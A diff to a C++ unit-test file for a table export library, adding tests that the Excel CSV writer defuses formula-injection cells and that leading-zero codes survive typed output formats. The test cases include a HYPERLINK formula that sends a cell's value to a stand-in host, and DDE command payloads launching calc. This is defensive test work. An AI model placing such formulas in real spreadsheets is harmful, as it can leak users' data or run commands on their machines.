@@ -30,8 +30,68 @@ TEST(TableWrite, Delimited) {
 
 TEST(TableWrite, DelimitedRoundTrip) {
     const Table table({"a", "b", "c"}, {{"\"q\"", "1\r\n2", ""}, {"", "", ""}, {"x;y", "\t", " "}});
-    for (std::string_view format : {"csv", "tsv", "semicolon", "excel-csv"})
+    for (std::string_view format : {"csv", "tsv", "semicolon"})
         EXPECT_EQ(TableIO::parse(TableIO::render(table, format), format), table) << format;
+    // Excel CSV gives back every cell but the one a spreadsheet would run (a leading tab).
+    const Table guarded({"a", "b", "c"}, {{"\"q\"", "1\r\n2", ""}, {"", "", ""}, {"x;y", "'\t", " "}});
+    EXPECT_EQ(TableIO::parse(TableIO::render(table, "excel-csv"), "excel-csv"), guarded);
+}
+
+TEST(TableWrite, ExcelCSVDefusesCellsASpreadsheetWouldRun) {
+    const struct {
+        const char* why;
+        std::string cell;
+        std::string written;
+    } cases[] = {
+        {"a formula reaching out", "=HYPERLINK(\"http://192.0.2.1/x?\"&A1,\"click\")",
+         "\"'=HYPERLINK(\"\"http://192.0.2.1/x?\"\"&A1,\"\"click\"\")\""},
+        {"DDE through a plus", "+cmd|calc", "'+cmd|calc"},
+        {"a minus that is no number", "-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"},
+        {"an at sign", "@SUM(A1:A9)", "'@SUM(A1:A9)"},
+        {"a leading tab", "\t=1", "'\t=1"},
+        {"a leading CR", "\r=1", "\"'\r=1\""},
+        {"a negative number stays", "-5", "-5"},
+        {"a negative decimal stays", "-1,234.5", "\"-1,234.5\""},
+        {"a signed whole number stays", "+42", "+42"},
+        {"a +82 phone number stays", "+82 10-1234-5678", "+82 10-1234-5678"},
+        {"an equals sign inside stays", "a=b", "a=b"},
+    };
+    for (const auto& c : cases) {
+        const Table table({"h"}, {{c.cell}});
+        EXPECT_EQ(render(table, "excel-csv"), "\xEF\xBB\xBFh\r\n" + c.written) << c.why;
+        // Only the file Excel opens is changed.
+        EXPECT_EQ(TableIO::parse(render(table, "csv"), "csv"), table) << c.why;
+    }
+    EXPECT_EQ(render(Table({"=cmd"}, {}), "excel-csv"), "\xEF\xBB\xBF'=cmd");
+}
+
+TEST(TableWrite, CodesKeepTheirDigitsInEveryTypedWriter) {
+    const Table table = TableIO::parse("name,phone,postcode,bizno\nkim,01012345678,06236,0123456789\n", "csv");
+    EXPECT_EQ(render(table, "json"),
+              R"([{"name":"kim","phone":"01012345678","postcode":"06236","bizno":"0123456789"}])");
+    EXPECT_EQ(render(table, "ndjson"), R"({"name":"kim","phone":"01012345678","postcode":"06236","bizno":"0123456789"})");
+    EXPECT_EQ(render(table, "sql"),
+              R"(CREATE TABLE "data" ("name" TEXT, "phone" TEXT, "postcode" TEXT, "bizno" TEXT);)"
+              "\n"
+              R"(INSERT INTO "data" VALUES ('kim', '01012345678', '06236', '0123456789');)");
+    EXPECT_NE(render(table, "html").find("<td>06236</td><td>0123456789</td>"), std::string::npos);
+    EXPECT_NE(render(table, "markdown").find("| 06236    | 0123456789 |"), std::string::npos);
+
+    const struct {
+        const char* why;
+        std::vector<std::string> cells;
+        std::string json;
+    } columns[] = {
+        {"one zipcode with a leading zero makes the column a code", {"00501", "10001", "90210"},
+         R"([{"z":"00501"},{"z":"10001"},{"z":"90210"}])"},
+        {"a zero alone is a number", {"0", "12", "7"}, R"([{"z":0},{"z":12},{"z":7}])"},
+        {"decimals below one are numbers", {"0.5", "1.25"}, R"([{"z":0.5},{"z":1.25}])"},
+    };
+    for (const auto& c : columns) {
+        std::vector<TableRow> rows;
+        for (const std::string& cell : c.cells) rows.push_back({cell});
+        EXPECT_EQ(render(Table({"z"}, rows), "json"), c.json) << c.why;
+    }
 }
 
 TEST(TableWrite, Markdown) {
